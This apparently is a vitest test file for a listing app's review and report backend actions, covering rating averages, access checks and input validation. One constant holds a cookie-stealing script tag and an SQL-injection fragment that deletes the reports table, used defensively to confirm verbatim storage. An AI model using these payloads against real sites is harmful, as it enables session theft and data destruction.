/*
 * Sends reviews and reports to the backend as guests and signed-in people, then reads the stored
 * rows with SQL, because the answer alone does not show what was kept. The setup callback adds one
 * approved listing and leaves its id in contactId, which the calls use unless a refusal row
 * replaces it. Access is tried by pairing a client with a user id in the body: the two agree, they
 * differ, or the client has no session.
 */
import { describe, expect, it } from 'vitest';
import {
  backendPerFile,
  call,
  freshPhone,
  guest,
  rows,
  signedIn,
  someCategory,
  type Backend,
} from './fn_support';

let backend: Backend;
let contactId: string;

/**
 * Holds markup, a quote that would close an SQL string, and a second statement. The tests compare
 * the stored text with this whole constant, so escaping or trimming it on the way in would fail
 * them.
 */
const HOSTILE = `Other: <script>fetch('//x?c='+document.cookie)</script> '); delete from public.reports;--`;

backendPerFile(async (b) => {
  backend = b;
  const { id } = await someCategory(backend);
  const inserted = await call(guest(backend), {
    action: 'adminInsertContact',
    contact: { name: 'Meena Tiffin', contact_number: freshPhone(), category_id: id },
  });
  contactId = inserted.body.contactId as string;
  // A listing added by a guest starts with verification_status 0 and the insert action refuses
  // that field, so the status is raised in SQL.
  await backend.sql('update public.contacts set verification_status = 1 where id = $1', [
    contactId,
  ]);
});

describe('upsertReview', () => {
  it('keeps the average and the count of ratings, one rating per person', async () => {
    const a = await backend.createUser({ email: 'rater.a@example.in' });
    const b = await backend.createUser({ email: 'rater.b@example.in' });
    const clientA = await signedIn(backend, a);
    const clientB = await signedIn(backend, b);
    const rate = (client: typeof clientA, userId: string, rating: number) =>
      call(client, { action: 'upsertReview', contactId, userId, rating, comment: null });

    // 4 alone gives 4. With 5 beside it, (4 + 5) / 2 = 4.5. The first person's 2 then replaces
    // their 4, so (2 + 5) / 2 = 3.5 and the count stays 2; a third stored rating would have made
    // the count 3.
    expect((await rate(clientA, a.id, 4)).body).toEqual({ rating: 4, count: 1 });
    expect((await rate(clientB, b.id, 5)).body).toEqual({ rating: 4.5, count: 2 });
    expect((await rate(clientA, a.id, 2)).body).toEqual({ rating: 3.5, count: 2 });
    expect(
      (
        await rows(backend, 'select rating, ratings_count from public.contacts where id = $1', [
          contactId,
        ])
      )[0],
    ).toEqual({
      rating: 3.5,
      ratings_count: 2,
    });
  });

  it('keeps the comment a person wrote when rating again', async () => {
    const user = await backend.createUser({ email: 'commenter@example.in' });
    const client = await signedIn(backend, user);
    await call(client, {
      action: 'upsertReview',
      contactId,
      userId: user.id,
      rating: 3,
      comment: HOSTILE,
    });
    // A null comment beside a new rating means leave the comment alone: the rating moves from 3 to
    // 5 and the text stays.
    await call(client, {
      action: 'upsertReview',
      contactId,
      userId: user.id,
      rating: 5,
      comment: null,
    });
    const review = (
      await rows(backend, 'select rating, comment from public.reviews where user_id = $1', [
        user.id,
      ])
    )[0];
    expect(review).toEqual({ rating: 5, comment: HOSTILE });
  });

  it.each([
    ['a guest', null, {}, 401],
    ['somebody else’s user id', 'other', {}, 403],
    ['a rating of 6', 'self', { rating: 6 }, 400],
    ['a rating of 2.5', 'self', { rating: 2.5 }, 400],
    ['an unknown listing', 'self', { contactId: '00000000-0000-0000-0000-000000000000' }, 404],
  ])('refuses %s', async (_label, who, extra, status) => {
    const user = await backend.createUser({
      email: `r${Math.random().toString(36).slice(2)}@example.in`,
    });
    const client = who === null ? guest(backend) : await signedIn(backend, user);
    // The guest row sends the id of a real account, so its 401 comes from the missing session and
    // not from an unknown user.
    const userId = who === 'other' ? '00000000-0000-0000-0000-00000000000a' : user.id;
    const answer = await call(client, {
      action: 'upsertReview',
      contactId,
      userId,
      rating: 4,
      comment: null,
      ...extra,
    });
    expect(answer.status).toBe(status);
  });
});

describe('submitReport', () => {
  it('files a guest report under the install id and a signed-in one under the proven account', async () => {
    const deviceId = 'a'.repeat(32);
    const asGuest = await call(guest(backend), {
      action: 'submitReport',
      contactId,
      reason: HOSTILE,
      deviceId,
      isGuest: true,
    });
    expect(asGuest.status).toBe(200);
    const user = await backend.createUser({ email: 'reporter@example.in' });
    const asUser = await call(await signedIn(backend, user), {
      action: 'submitReport',
      contactId,
      reason: 'Number not working',
      userId: user.id,
    });
    expect(asUser.status).toBe(200);
    // No session, yet the body names a real account and says isGuest is false. The call is still
    // filed, as a guest's.
    const forged = await call(guest(backend), {
      action: 'submitReport',
      contactId,
      reason: 'Spam or fake listing',
      userId: user.id,
      deviceId,
      isGuest: false,
    });
    const reports = await rows(
      backend,
      'select id::text as id, reason, user_id::text as user_id, device_id, is_guest, status from public.reports order by created_at',
    );
    // Rows are matched by the returned reportId, so other reports in the table do no harm, and a
    // call that filed nothing would leave find with undefined and fail the match.
    expect(reports.find((r) => r.id === asGuest.body.reportId)).toMatchObject({
      reason: HOSTILE,
      user_id: null,
      device_id: deviceId,
      is_guest: true,
      status: 'open',
    });
    expect(reports.find((r) => r.id === asUser.body.reportId)).toMatchObject({
      user_id: user.id,
      is_guest: false,
    });
    // A user id in the body of a guest's call is not believed.
    expect(reports.find((r) => r.id === forged.body.reportId)).toMatchObject({
      user_id: null,
      is_guest: true,
    });
  });

  it.each([
    [{ reason: '' }, 400],
    [{ reason: 'x'.repeat(1001) }, 400],
    [{ deviceId: undefined }, 400],
    [{ contactId: '00000000-0000-0000-0000-000000000000' }, 404],
  ])('refuses %j', async (extra, status) => {
    // extra is spread last, and a key set to undefined still overrides, so the third row really
    // loses the default deviceId: a guest report without one is refused.
    const answer = await call(guest(backend), {
      action: 'submitReport',
      contactId,
      reason: 'Duplicate listing',
      deviceId: 'b'.repeat(32),
      isGuest: true,
      ...extra,
    });
    expect(answer.status).toBe(status);
  });
});
